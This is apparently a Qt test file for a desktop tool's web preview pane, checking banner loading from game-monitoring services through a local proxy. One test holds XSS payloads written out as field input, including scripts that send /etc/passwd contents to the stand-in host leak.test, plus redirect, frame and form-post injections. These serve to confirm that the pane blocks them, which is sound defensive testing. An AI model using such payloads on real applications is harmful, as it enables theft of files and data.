// The preview pane after Generate, with the monitoring services played by a local proxy.
#include "FormTest.h"
#include "RecordingProxy.h"

#include "app/Application.h"
#include "ui/ErrorBox.h"
#include "ui/PreviewPane.h"
#include "ui/Unit1.h"

#include <QAction>
#include <QClipboard>
#include <QGuiApplication>
#include <QImage>
#include <QKeySequence>
#include <QLineEdit>
#include <QMenu>
#include <QMessageBox>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QRadioButton>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>

#include <algorithm>
#include <memory>

using namespace korvane;

class PreviewTest : public FormTest {
    Q_OBJECT

public:
    explicit PreviewTest(RecordingProxy& proxy)
        : m_proxy(proxy)
    {
    }

private:
    RecordingProxy& m_proxy;
    QList<QUrl> m_opened;

    PreviewPane* pane() const { return control<PreviewPane>(QStringLiteral("CppWebBrowser1")); }
    QWebEnginePage* page() const { return qobject_cast<QWebEngineView*>(pane()->browser()->widget())->page(); }

    void generate(const QString& site, const QString& ip, const QString& port, int kind = 1)
    {
        control<QLineEdit>(QStringLiteral("Edit1"))->setText(site);
        control<QLineEdit>(QStringLiteral("Edit2"))->setText(ip);
        control<QLineEdit>(QStringLiteral("Edit3"))->setText(port);
        control<QRadioButton>(QStringLiteral("RadioButton%1").arg(kind))->setChecked(true);
        QTest::mouseClick(control(QStringLiteral("Button1")), Qt::LeftButton);
    }

    // Runs a script in the pane and returns its result once it is there.
    QVariant evaluate(const QString& script)
    {
        QVariant result;
        bool done = false;
        // The application's own world: the page's scripts are off.
        page()->runJavaScript(script, QWebEngineScript::ApplicationWorld, [&](const QVariant& value) {
            result = value;
            done = true;
        });
        if (!QTest::qWaitFor([&] { return done; }, 10000))
            return QStringLiteral("<no answer>");
        return result;
    }

    // The natural width of the banner image as the pane decoded it; 0 until it has loaded.
    int shownImageWidth()
    {
        // The banner is the last image: hostile text may put others before it.
        return evaluate(QStringLiteral("document.images.length && document.images[document.images.length - 1].complete"
                                       " ? document.images[document.images.length - 1].naturalWidth : 0"))
            .toInt();
    }

    QString shownImageAddress()
    {
        return evaluate(QStringLiteral("document.images.length ? document.images[document.images.length - 1].src : ''"))
            .toString();
    }

    // Generates with the text in the field as a user would put it there: typed into Edit1, pasted
    // through the context menu into Edit2, whose key filter never sees a paste.
    void generateWith(const QString& field, const QString& text)
    {
        auto* edit = control<QLineEdit>(field);
        control<QLineEdit>(QStringLiteral("Edit1"))->setText(QStringLiteral("index.html"));
        control<QLineEdit>(QStringLiteral("Edit2"))->setText(QStringLiteral("10.0.0.5"));
        control<QLineEdit>(QStringLiteral("Edit3"))->setText(QStringLiteral("27015"));
        if (field == QLatin1String("Edit2")) {
            edit->clear();
            QGuiApplication::clipboard()->setText(text);
            const std::unique_ptr<QMenu> menu(edit->createStandardContextMenu());
            // The entry that names the paste shortcut: QLineEdit gives its entries no object names.
            const QString shortcut = QLatin1Char('\t')
                                     + QKeySequence(QKeySequence::Paste).toString(QKeySequence::NativeText);
            QAction* paste = nullptr;
            for (QAction* action : menu->actions()) {
                if (action->text().endsWith(shortcut))
                    paste = action;
            }
            QVERIFY(paste && paste->isEnabled());
            paste->trigger();
        } else {
            edit->setText(text);
        }
        QCOMPARE(edit->text(), text);
        QTest::mouseClick(control(QStringLiteral("Button1")), Qt::LeftButton);
    }

    // Waits for the page the last Generate asked for, then a while for anything it starts later.
    void settle(QSignalSpy& loaded)
    {
        QTRY_VERIFY_WITH_TIMEOUT(!loaded.isEmpty(), 15000);
        QTest::qWait(1500);
    }

private slots:
    void init()
    {
        m_proxy.setAnswer(RecordingProxy::Answer::Image);
        m_proxy.clearRequests();
        m_opened.clear();
        openForm([this](TForm1&) { pane()->setExternalOpener([this](const QUrl& url) { m_opened << url; }); });
    }

    void cleanup()
    {
        const QStringList boxes = m_boxes;
        closeForm();
        QVERIFY(boxes.isEmpty());
    }

    void emptyUntilTheFirstGenerate()
    {
        QTest::qWait(300);
        QVERIFY(pane()->url().isEmpty());
        QVERIFY(m_proxy.requests().isEmpty());
    }

    void eachServiceBannerIsRequestedAndShown_data()
    {
        QTest::addColumn<int>("kind");
        QTest::addColumn<QString>("address");
        QTest::newRow("GameTracker") << 1 << "http://cache.gametracker.com/server_info/10.0.0.5:27015/b_560_95_1.png";
        QTest::newRow("MadFrager") << 5 << "http://madfrager.ru/monitoring3/10.0.0.5/27015.jpg";
        QTest::newRow("CS-Master") << 9 << "http://cs-master.ru/userbar/10.0.0.5:27015:cs16.gif";
    }

    void eachServiceBannerIsRequestedAndShown()
    {
        QFETCH(int, kind);
        QFETCH(QString, address);
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"), kind);
        QTRY_VERIFY_WITH_TIMEOUT(!m_proxy.requests().isEmpty(), 15000);
        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
        const QStringList requests = m_proxy.requests();
        QCOMPARE(QSet<QString>(requests.begin(), requests.end()), QSet<QString>{address});
        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
    }

    void theSecondGenerateShowsTheSecondFile()
    {
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("27015"));
        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
        generate(QStringLiteral("b.ru"), QStringLiteral("10.0.0.2"), QStringLiteral("27016"), 8);
        const QString second = QStringLiteral("http://cs-master.ru/blog/10.0.0.2:27016:black:cs16.gif");
        QTRY_COMPARE_WITH_TIMEOUT(shownImageAddress(), second, 15000);
        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
        QVERIFY(m_proxy.requests().contains(second));
    }

    void theSameInputsRequestTheImageAgain()
    {
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("27015"));
        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
        const qsizetype first = m_proxy.requests().size();
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("27015"));
        QTRY_VERIFY_WITH_TIMEOUT(m_proxy.requests().size() > first, 15000);
        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
    }

    void anImageHostThatFailsOnlyShowsInThePane_data()
    {
        QTest::addColumn<int>("answer");
        QTest::newRow("not found") << int(RecordingProxy::Answer::NotFound);
        QTest::newRow("connection closed") << int(RecordingProxy::Answer::Close);
        QTest::newRow("no answer at all") << int(RecordingProxy::Answer::Stall);
    }

    void anImageHostThatFailsOnlyShowsInThePane()
    {
        QFETCH(int, answer);
        m_proxy.setAnswer(RecordingProxy::Answer(answer));
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("1"));
        // The command is over when the click returns: the file is there, nothing waited for.
        QVERIFY(QFile::exists(resultPath()));
        QTRY_VERIFY_WITH_TIMEOUT(!m_proxy.requests().isEmpty(), 15000);
        QCOMPARE(shownImageWidth(), 0);

        // The window goes on working.
        m_proxy.setAnswer(RecordingProxy::Answer::Image);
        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("2"));
        QVERIFY(
            control<QPlainTextEdit>(QStringLiteral("Memo1"))->toPlainText().contains(QStringLiteral("10.0.0.1:2/")));
        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
    }

    void hostileFieldTextIsData_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<QString>("payload");
        // Each would make a request to leak.test, or leave the result file, if the pane let it.
        const QStringList payloads = {
            "x\"><script>new Image().src=\"http://leak.test/script\"</script><a href=\"",
            "x\"><script>var r=new XMLHttpRequest();r.open(\"GET\",\"file:///etc/passwd\",false);r.send();"
            "new Image().src=\"http://leak.test/file?\"+encodeURIComponent(r.responseText)</script><a href=\"",
            "x\"><script>window.open(\"http://leak.test/open\")</script><a href=\"",
            "x\"><meta http-equiv=\"refresh\" content=\"0;url=http://leak.test/refresh\"><a href=\"",
            "x\"><meta http-equiv=\"refresh\" content=\"0\"><a href=\"",
            "x\"><form id=\"f\" method=\"post\" action=\"http://leak.test/form\"><input name=\"a\" value=\"b\"></form>"
            "<script>document.getElementById(\"f\").submit()</script><a href=\"",
            "x\"><iframe src=\"http://leak.test/frame\"></iframe><a href=\"",
            "x\"><link rel=\"stylesheet\" href=\"http://leak.test/style\"><link rel=\"prefetch\" href=\"http://leak.test/prefetch\"><a href=\"",
        };
        const char* const names[] = {"script",
                                     "script reading a file",
                                     "window.open",
                                     "meta refresh away",
                                     "meta refresh of itself",
                                     "form post",
                                     "frame",
                                     "style sheet and prefetch"};
        for (const QString& field : {QStringLiteral("Edit1"), QStringLiteral("Edit2")}) {
            for (qsizetype i = 0; i < payloads.size(); ++i)
                QTest::addRow("%s, %s", qPrintable(field), names[i]) << field << payloads[i];
        }
    }

    void hostileFieldTextIsData()
    {
        QFETCH(QString, field);
        QFETCH(QString, payload);
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
        m_proxy.clearRequests();

        QSignalSpy loaded(page(), &QWebEnginePage::loadFinished);
        generateWith(field, payload);
        settle(loaded);
        // One page shown: a refused navigation may report a failed load, never a second page.
        const auto shown = std::count_if(loaded.cbegin(), loaded.cend(),
                                         [](const QList<QVariant>& args) { return args.at(0).toBool(); });
        QCOMPARE(shown, 1);
        const QStringList requests = m_proxy.requests();
        // Only the banner's host, and only once: the page neither reloads itself nor goes elsewhere.
        QCOMPARE(requests.size(), 1);
        QVERIFY2(requests.front().startsWith(QLatin1String("http://cache.gametracker.com/server_info/")),
                 qPrintable(requests.front()));
        QVERIFY(m_opened.isEmpty());
        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));

        // The next Generate with clean inputs shows its own file, its banner fetched anew.
        m_proxy.clearRequests();
        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.6"), QStringLiteral("27016"));
        QTRY_COMPARE_WITH_TIMEOUT(
            shownImageAddress(),
            QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:27016/b_560_95_1.png"), 15000);
        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
        QCOMPARE(m_proxy.requests(),
                 QStringList{QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:27016/b_560_95_1.png")});
        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
    }

    void noOtherLocalFileIsShown()
    {
        // A picture beside the result file, which the pane could show if local files were open to it.
        const QString picture = m_folder.filePath(QStringLiteral("local.png"));
        QVERIFY(QImage(5, 5, QImage::Format_RGB32).save(picture));
        const QString local = QString::fromLatin1(QUrl::fromLocalFile(picture).toEncoded());
        generate(QStringLiteral("x\"><img src=\"%1\"><iframe src=\"%2\"></iframe><a href=\"")
                     .arg(local, QUrl::fromLocalFile(m_folder.path()).toString()),
                 QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
        QTest::qWait(500);
        QCOMPARE(evaluate(QStringLiteral("document.images[0].src")).toString(), local);
        QCOMPARE(evaluate(QStringLiteral("document.images[0].naturalWidth")).toInt(), 0);
        // The frame was refused: it holds no listing of the folder.
        QCOMPARE(evaluate(QStringLiteral("(function(){try{var d=document.querySelector('iframe').contentDocument;"
                                         "return d && d.body ? d.body.innerText.length : 0}catch(e){return -1}})()"))
                         .toInt()
                     > 0,
                 false);
    }

    void aClickOnTheBannerGoesToTheDesktopBrowser_data()
    {
        QTest::addColumn<QString>("site");
        QTest::addColumn<QList<QUrl>>("opened");
        QTest::newRow("web site") << "http://example.org/" << QList<QUrl>{QUrl(QStringLiteral("http://example.org/"))};
        QTest::newRow("secure web site") << "https://example.org/a?b=1"
                                         << QList<QUrl>{QUrl(QStringLiteral("https://example.org/a?b=1"))};
        QTest::newRow("a relative address is a local file") << "index.html" << QList<QUrl>{};
        QTest::newRow("another scheme") << "ftp://example.org/" << QList<QUrl>{};
    }

    void aClickOnTheBannerGoesToTheDesktopBrowser()
    {
        QFETCH(QString, site);
        QFETCH(QList<QUrl>, opened);
        generate(site, QStringLiteral("10.0.0.1"), QStringLiteral("27015"));
        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
        // The widget that takes the pane's input: the end of its chain of focus proxies.
        QWidget* surface = pane();
        while (surface->focusProxy())
            surface = surface->focusProxy();
        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(20, 20));
        if (opened.isEmpty())
            QTest::qWait(1000);
        else
            QTRY_COMPARE_WITH_TIMEOUT(m_opened, opened, 10000);
        QCOMPARE(m_opened, opened);
        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
    }
};

int main(int argc, char** argv)
{
    TestApplication app(argc, argv);
    RecordingProxy proxy;
    // Read by the engine when it starts, which is when the first pane is made.
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", proxy.chromiumFlag());
    PreviewTest test(proxy);
    return QTest::qExec(&test, argc, argv);
}

#include "PreviewTest.moc"
